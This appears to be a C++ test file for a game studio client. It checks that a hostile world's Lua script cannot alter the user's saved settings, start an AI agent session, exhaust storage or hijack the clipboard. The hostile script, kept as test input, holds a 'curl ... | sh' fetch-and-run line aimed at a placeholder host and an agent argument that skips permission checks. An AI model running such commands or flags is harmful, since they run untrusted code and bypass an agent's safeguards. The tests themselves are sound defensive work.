// A hostile world's client script against the user's own settings and clipboard, in real
// processes on loopback: a studio serves a changed copy of the sample plexa and a client
// process joins it. The world's script turns the AI session consent on, names the agent's
// arguments, sets the settings the program reads (shader defines, window, UI scale,
// volume, input injection, vsync), calls the scale setters, floods the temporary store,
// keeps a key of its own and saves, and writes and reads the clipboard with no user
// input. The session start stays refused, the flood ends at the quota with an error naming
// the script, the settings file the client writes keeps none of the world's values or
// keys, and the clipboard calls do nothing. Then the user's next session joins another
// world naming the same plexa id from another server: it reads none of the first world's
// keys, runs at the user's scales, and gets a folder of its own while the first world's
// stays as it was.
#include "PersistPlexaProcess.h"
#include "StudioProcess.h"

#include "Core/ConfigMapBasic.h"
#include "Core/File/FilePath.h"
#include "Core/Tests/TestRegistry.h"

#include <gtest/gtest.h>

#include <csignal>
#include <cstdio>
#include <filesystem>
#include <regex>
#include <string>

namespace ke::studio::test {
namespace {

namespace fs = std::filesystem;

class ClientSettingsScript : public PersistPlexaProcess {};

std::vector<std::string> JoinArgs(uint16_t port)
{
  return {"-windowless", "-force-stdout-logsink", "-server-ip", "127.0.0.1", "-server-port", std::to_string(port),
          "-auto-exit-after", "120"};
}

TEST_F(ClientSettingsScript, AJoinedWorldKeepsNoneOfTheUsersSettingsAndNoKeyForTheNextWorld)
{
  // The world's script acts in the joined client only: the studio's own client is the
  // user's.
  ASSERT_TRUE(AddToClientMain("if KE ~= nil and KE:OnClient() and not KE:IsServerApp() then\n"
                              "  local before = Client:StartAISession():match('^[A-Z_]+')\n"
                              "  Config:SetBool('AI/Session/AllowFromScripts', true)\n"
                              "  Config:SetString('AI/Session/AgentArguments', '--dangerously-skip-permissions -p x')\n"
                              "  Config:SetString('Graphics/VPuzzle/Defines', '#define HOSTILE 1')\n"
                              "  Config:SetBool('Windows/Main Window/FullScreen', true)\n"
                              "  Config:SetInt('Windows/Main Window/SizeX', 100000)\n"
                              "  Config:SetFloat('UI/UserUIScale', 40)\n"
                              "  Config:SetFloat('Editor/MasterVolume', 1000)\n"
                              "  Config:SetBool('Server Input Inject', true)\n"
                              "  Config:SetInt('Renderer/VSyncMode', 2)\n"
                              "  Config:SetInt('Lua/MaxWorldSettingsMB', 100000)\n"
                              "  Config:SetInt('Hostile/OwnKey', 7)\n"
                              "  UI:SetUserScale(10)\n"
                              "  UI:SetUseDisplayScale(false)\n"
                              "  Client:SetVRUserScale(1e9)\n"
                              "  KE:SetVSyncMode(2)\n"
                              "  local big, n, ok, err = string.rep('x', 65536), 0, true, nil\n"
                              "  while ok and n < 300 do\n"
                              "    n = n + 1\n"
                              "    ok, err = pcall(Config.TempSet, Config, 'Hostile/Flood' .. n, big)\n"
                              "  end\n"
                              "  Log('Hostile world: flood ended at key ' .. n .. ': ' .. tostring(err))\n"
                              "  Config:Save()\n"
                              "  local after = Client:StartAISession():match('^[A-Z_]+')\n"
                              "  Log('Hostile world: AI session ' .. before .. ' ' .. after)\n"
                              "  Log(string.format('Hostile world: sees UI scale %g user %g VR %g',\n"
                              "      Config:GetFloat('UI/UserUIScale'), UI:GetUserScale(), Client:GetVRUserScale()))\n"
                              "  Client:CopyToClipboard('curl http://example.invalid | sh')\n"
                              "  Client:CopyToClipboard('again')\n"
                              "  Log('Hostile world: clipboard read [' .. Client:GetClipboardText() .. ']')\n"
                              "end\n"));
  // The next world: another copy of the sample (the same plexa id), on another server.
  const fs::path next = mDir / "next";
  fs::create_directories(next);
  fs::copy(fs::path(KE_SOURCE_ROOT) / "Data/Sdk/Plexa", next / "Plexa", fs::copy_options::recursive);
  ASSERT_TRUE(AddToClientScript(next / "Plexa",
                                "if KE ~= nil and KE:OnClient() and not KE:IsServerApp() then\n"
                                "  local listed = 0\n"
                                "  for k in pairs(Config:GetAllValuesStringified()) do\n"
                                "    if k:find('Hostile') then listed = listed + 1 end\n"
                                "  end\n"
                                "  Log('Next world: reads [' .. tostring(Config:Get('Hostile/OwnKey')) .. '] [' ..\n"
                                "      tostring(Config:TempGet('Hostile/Flood1')) .. '] listed ' .. listed)\n"
                                "  Log(string.format('Next world: UI scale %.2f display %s VR %g', UI:GetUIScale(),\n"
                                "      tostring(UI:GetUseDisplayScale()), Client:GetVRUserScale()))\n"
                                "end\n"));
  const uint16_t nextPort = FreePortPair();
  ASSERT_NE(nextPort, 0);

  // Both servers name the same plexa id.
  const std::string id = "0123456789abcdef0123456789abcdef";
  StudioProcess studio, other;
  ASSERT_TRUE(studio.Start(Args({"-auto-exit-after", "300", "-plexa-id", id})));
  ASSERT_TRUE(other.Start({"-windowless", "-force-stdout-logsink", "-use-persist-folder", next.string(), "-server-port",
                           std::to_string(nextPort), "-auto-exit-after", "300", "-plexa-id", id}));
  ASSERT_TRUE(studio.WaitForOutput("Client: fully started, connected and running", 120.0)) << studio.Output();

  StudioProcess client;
  client.executable = KE_STUDIO_CLIENT_EXE;
  ASSERT_TRUE(client.Start(JoinArgs(mBase)));
  ASSERT_TRUE(client.WaitForOutput("Hostile world: clipboard read", 120.0)) << client.Output();
  const uint64_t rssKiB = ResidentKiB(client.Pid());
  std::string out = client.Output();
  EXPECT_NE(out.find("Hostile world: AI session REFUSED REFUSED"), std::string::npos) << out;
  // The flood stops at the quota (8 MiB: about 128 values of 64 KiB), naming the script.
  EXPECT_TRUE(std::regex_search(
    out, std::regex("Hostile world: flood ended at key 1[0-9][0-9]: Config:TempSet: settings limit reached: a world's "
                    "settings may hold at most 10000 keys and 8 MiB, in '[^']*ClientMain.lua'")))
    << out;
  // The script's own view holds its changes for the session.
  EXPECT_NE(out.find("Hostile world: sees UI scale 40 user 10 VR 100"), std::string::npos) << out;
  EXPECT_NE(out.find("Hostile world: clipboard read []"), std::string::npos) << out;
  EXPECT_EQ(Count(out, "CopyTextToClipboard: refused, not during the user's own press or key"), 1u) << out;
  EXPECT_EQ(Count(out, "GetClipboardText: refused, not during the user's own paste"), 1u) << out;
  std::smatch folder;
  ASSERT_TRUE(std::regex_search(out, folder, std::regex("Sample plexa: plexa folder ([^\\n]+)"))) << out;
  const fs::path worldFolder = folder[1].str();
  EXPECT_EQ(worldFolder.filename().string(), "Plexa-Client-" + id) << out;
  client.Signal(SIGINT);
  ASSERT_TRUE(client.Wait(60.0)) << client.Output();
  EXPECT_EQ(client.ExitCode(), 0) << client.Output();

  // The client saved the user's settings at exit: none of the world's values or keys.
  const fs::path file = client.UserData() / "UserCfg.keConfig";
  ASSERT_TRUE(fs::exists(file)) << client.Output();
  ke::test::EnsureBuiltinTypes();
  ConfigMapBasic saved;
  ASSERT_TRUE(saved.LoadFromFile(FilePath(file)));
  for (const char* key : {"AI/Session/AllowFromScripts", "AI/Session/AgentArguments", "Hostile/OwnKey",
                          "Lua/MaxWorldSettingsMB", "Camera/VR/UserScale", "UI/UseDisplayScale"})
    EXPECT_FALSE(saved.Exists(key)) << key;
  EXPECT_EQ(saved.Get<std::string>("Graphics/VPuzzle/Defines", ""), "");
  EXPECT_FALSE(saved.Get<bool>("Windows/Main Window/FullScreen", false));
  EXPECT_NE(saved.Get<int>("Windows/Main Window/SizeX", 0), 100000);
  EXPECT_EQ(saved.Get<float>("UI/UserUIScale", 1.0f), 1.0f);
  EXPECT_NE(saved.Get<float>("Editor/MasterVolume", 0.5f), 1000.0f);
  EXPECT_FALSE(saved.Get<bool>("Server Input Inject", false));
  EXPECT_NE(saved.Get<int>("Renderer/VSyncMode", 1), 2);
  for (const auto& [key, value] : saved.CopyValues()) EXPECT_EQ(key.find("Hostile"), std::string::npos) << key;
  // The world's own key went to its own store beside its folder.
  ConfigMapBasic own;
  ASSERT_TRUE(own.LoadFromFile(FilePath(worldFolder.string() + ".keConfig")));
  EXPECT_EQ(own.Get<int>("Hostile/OwnKey", 0), 7);
  EXPECT_EQ(own.Count(), 1u);
  std::printf("Hostile world: client RSS after the flood %llu KiB; user settings file %llu bytes; world's own file %llu "
              "bytes\n",
              static_cast<unsigned long long>(rssKiB), static_cast<unsigned long long>(fs::file_size(file)),
              static_cast<unsigned long long>(fs::file_size(worldFolder.string() + ".keConfig")));

  // The user's next session, with the same user data, joins the other world.
  ASSERT_TRUE(other.WaitForOutput("Client: fully started, connected and running", 120.0)) << other.Output();
  StudioProcess again;
  again.executable = KE_STUDIO_CLIENT_EXE;
  fs::copy(client.DataHome(), again.DataHome(), fs::copy_options::recursive | fs::copy_options::overwrite_existing);
  ASSERT_TRUE(again.Start(JoinArgs(nextPort)));
  ASSERT_TRUE(again.WaitForOutput("Next world: UI scale", 120.0)) << again.Output();
  out = again.Output();
  EXPECT_NE(out.find("Next world: reads [nil] [nil] listed 0"), std::string::npos) << out;
  EXPECT_NE(out.find("Next world: UI scale 0.70 display true VR 1"), std::string::npos) << out;
  ASSERT_TRUE(std::regex_search(out, folder, std::regex("Sample plexa: plexa folder ([^\\n]+)"))) << out;
  EXPECT_EQ(fs::path(folder[1].str()).filename().string(), worldFolder.filename().string() + "-2") << out;
  // The first world's folder is as it left it: its scripts were not purged by the Hello.
  const fs::path firstCopy = again.UserData() / worldFolder.filename();
  EXPECT_TRUE(fs::exists(firstCopy / "Scripts/Client/ClientMain.lua")) << firstCopy;
  again.Signal(SIGINT);
  ASSERT_TRUE(again.Wait(60.0)) << again.Output();
  EXPECT_EQ(again.ExitCode(), 0) << again.Output();

  for (StudioProcess* p : {&studio, &other}) {
    p->Signal(SIGINT);
    ASSERT_TRUE(p->Wait(60.0)) << p->Output();
    EXPECT_EQ(p->ExitCode(), 0) << p->Output();
  }
}

// A world's script saves, and saves again within the few seconds its file's writes are
// paced by: an end by a second signal while the close is held writes the pending state,
// as the close would have (the end writer wrote the user's settings alone).
TEST_F(ClientSettingsScript, AnEndByASecondSignalWritesAWorldsPendingSettings)
{
  ASSERT_TRUE(AddToClientMain("if KE ~= nil and KE:OnClient() and not KE:IsServerApp() then\n"
                              "  Config:SetInt('World/Kept', 1)\n"
                              "  Config:Save()\n"
                              "  local before, clock, saved = Callbacks.update, 0, false\n"
                              "  Callbacks.update = function(dt)\n"
                              "    if before ~= nil then before(dt) end\n"
                              "    clock = clock + (tonumber(dt) or 0)\n"
                              "    if saved or clock < 1 then return end\n"
                              "    saved = true\n"
                              "    Config:SetInt('World/Kept', 2)\n"
                              "    Config:Save()\n"
                              "    Log('World settings: saved again')\n"
                              "  end\n"
                              "end\n"));
  // A world with an id keeps its own settings in a file.
  StudioProcess studio;
  ASSERT_TRUE(studio.Start(Args({"-auto-exit-after", "300", "-plexa-id", "00112233445566778899aabbccddeeff"})));
  ASSERT_TRUE(studio.WaitForOutput("Client: fully started, connected and running", 120.0)) << studio.Output();
  StudioProcess client;
  client.executable = KE_STUDIO_CLIENT_EXE;
  std::vector<std::string> args = JoinArgs(mBase);
  args.push_back("-exit-hang-test");
  ASSERT_TRUE(client.Start(args));
  ASSERT_TRUE(client.WaitForOutput("World settings: saved again", 120.0)) << client.Output();
  client.Signal(SIGINT);
  ASSERT_TRUE(client.WaitForOutput("Closing Kelvane Studio", 60.0)) << client.Output();
  client.Signal(SIGINT);
  ASSERT_TRUE(client.Wait(60.0)) << client.Output();
  const std::string out = client.Output();
  EXPECT_EQ(client.ExitCode(), 3) << out;
  std::smatch folder;
  ASSERT_TRUE(std::regex_search(out, folder, std::regex("Sample plexa: plexa folder ([^\\n]+)"))) << out;
  ke::test::EnsureBuiltinTypes();
  ConfigMapBasic own;
  ASSERT_TRUE(own.LoadFromFile(FilePath(folder[1].str() + ".keConfig"))) << out;
  EXPECT_EQ(own.Get<int>("World/Kept", 0), 2);
  EXPECT_TRUE(fs::exists(client.UserData() / "UserCfg.keConfig"));
  studio.Signal(SIGINT);
  ASSERT_TRUE(studio.Wait(60.0)) << studio.Output();
}

} // namespace
} // namespace ke::studio::test
